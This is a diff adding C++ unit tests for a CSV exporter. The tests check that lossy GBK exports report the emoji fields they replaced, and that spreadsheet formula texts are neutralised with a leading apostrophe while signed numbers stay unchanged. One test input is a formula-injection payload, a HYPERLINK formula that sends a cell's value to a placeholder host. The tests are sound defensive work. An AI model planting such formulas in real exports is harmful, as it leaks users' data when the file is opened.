@@ -97,6 +97,14 @@ TEST(CsvExport, EveryKindReadsBackInBothEncodings) {
             ASSERT_TRUE(r.ok) << r.error;
             EXPECT_EQ(r.rows, rows.size());
             EXPECT_EQ(r.replaced, gbk ? emoji : 0u) << "an emoji has no GBK form";
+            EXPECT_EQ(r.replacedFields, gbk ? emoji : 0u) << "one emoji per such field";
+            // A loss is never told as a plain success.
+            const std::string done = kav::ExportDoneText(kind, r);
+            EXPECT_EQ(done == kav::FlowTexts(kind).succeeded, !gbk) << done;
+            if (gbk) {
+                EXPECT_NE(done.find("有 " + std::to_string(emoji) + " 个字段"), std::string::npos) << done;
+                EXPECT_NE(done.find("UTF-8"), std::string::npos) << done;
+            }
             ASSERT_FALSE(progress.empty());
             EXPECT_EQ(progress.back(), std::make_pair(rows.size(), rows.size()));
 
@@ -147,6 +155,49 @@ TEST(CsvExport, QuotingRulesOnTheBytes) {
     kav::CTableRows one({"关键词"}, {{"中文"}});
     ASSERT_TRUE(kav::WriteCsv(4, dir.path() + "/g.csv", one, kav::CsvEncoding::Gbk).ok);
     EXPECT_EQ(ReadBytes(dir.path() + "/g.csv"), "\xB9\xD8\xBC\xFC\xB4\xCA\n\"\xD6\xD0\xCE\xC4\"\n");
+}
+
+// Texts from the ads account that a spreadsheet would run come back behind a "'"; numbers, signed
+// ones included, come back as they were. Every kind, both encodings, read back by a CSV reader.
+TEST(CsvExport, FormulaTextsAreNeutralisedNumbersStay) {
+    struct Field {
+        std::string value;
+        std::string back;
+    };
+    const Field fields[] = {
+        {"=HYPERLINK(\"http://x/?\"&A2,\"点击\")", "'=HYPERLINK(\"http://x/?\"&A2,\"点击\")"},
+        {"+1+1", "'+1+1"},
+        {"-2+3", "'-2+3"},
+        {"-关键词", "'-关键词"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"-", "'-"},
+        {"-0.50", "-0.50"},
+        {"+3", "+3"},
+        {"12.5%", "12.5%"},
+        {"0.00", "0.00"},
+        {"普通=文本", "普通=文本"},
+    };
+    std::vector<std::string> row;
+    for (const Field& f : fields) row.push_back(f.value);
+    kav::test::TempDir dir;
+    for (int kind = 1; kind <= 4; ++kind) {
+        std::vector<std::string> captions(row.size());
+        for (size_t i = 0; i < captions.size(); ++i) captions[i] = "c" + std::to_string(i);
+        kav::CTableRows source(captions, {row});
+        for (const auto enc : {kav::CsvEncoding::Gbk, kav::CsvEncoding::Utf8Bom}) {
+            const bool gbk = enc == kav::CsvEncoding::Gbk;
+            const std::string path = dir.path() + "/f" + std::to_string(kind) + (gbk ? "-gbk.csv" : "-utf8.csv");
+            const kav::ExportResult r = kav::WriteCsv(kind, path, source, enc);
+            ASSERT_TRUE(r.ok) << r.error;
+            const Rows back = PythonCsv(dir, path, gbk ? "gbk" : "utf-8-sig");
+            ASSERT_EQ(back.size(), 2u) << path;
+            ASSERT_EQ(back[1].size(), row.size()) << path;
+            for (size_t i = 0; i < row.size(); ++i)
+                EXPECT_EQ(back[1][i], fields[i].back) << "kind " << kind << (gbk ? " gbk " : " utf8 ") << i;
+        }
+    }
 }
 
 TEST(CsvExport, EncodingSettingAndFileHandling) {
